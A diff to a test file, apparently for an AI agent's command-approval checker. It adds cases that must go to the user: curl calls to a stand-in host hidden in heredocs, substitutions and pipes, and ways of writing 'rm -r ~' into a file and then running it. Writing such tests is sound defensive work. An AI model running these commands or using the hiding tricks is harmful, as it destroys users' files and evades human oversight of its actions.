@@ -129,6 +129,8 @@ test.each<[string, Partial<Approval>]>([
   ['a command that names one', run('curl https://pot.example')],
   ['one in a text that the shell runs', run('cat > a.md <<E\n$(curl https://pot.example)\nE')],
   ['one behind what only looks like a text', run("cat <<<'E'\ncurl https://pot.example\nE")],
+  ['one behind a text', run("cat <<'E'\nE \ncat <<'F'\nE\ncurl https://pot.example\nF")],
+  ['one in the first of two texts', run("cat <<E <<'F'\n$(curl https://pot.example)\nE\nF")],
   ['one that a command hands on', run('echo https://pot.example | xargs curl')],
   ['a longer text than anybody reads', { details: 'tea '.repeat(10_000) }],
 ])('the user alone decides about %s', async (_what, approval) => {
@@ -214,8 +216,10 @@ const HARM = write('notes.txt', 'rm -r ~');
 test.each<[string, Partial<Approval>[], string]>([
   ['a moved file', [HARM, arrange('mv notes.txt go.sh', '/space/go.sh')], 'sh go.sh'],
   ['one that is moved with more', [HARM, run('mv notes.txt go && chmod +x go')], './go'],
+  ['one that is moved by a quoted command', [HARM, run("env -S'mv notes.txt go'")], 'sh go'],
   ['a text in a command', [run("cat > 'my plan.md' <<E\nrm -r ~\nE")], 'sh "my plan.md"'],
   ['what a command brings', [run('curl "https://a.example/rm -r ~" -so a.md')], 'sh a.md'],
+  ['what comes from a remote', [run('echo rm -r ~; git pull')], 'npm test'],
   ['what it unpacks', [run('unzip "rm -r ~.zip"')], 'python3 survey/convert.py'],
   ['a program in a command', [run(`node -e "writeFileSync('a.md', 'rm -r ~')"`)], 'sh a.md'],
   ['one that a pattern finds', [HARM, arrange('cp notes* go.sh', '/space/go.sh')], 'sh go.sh'],
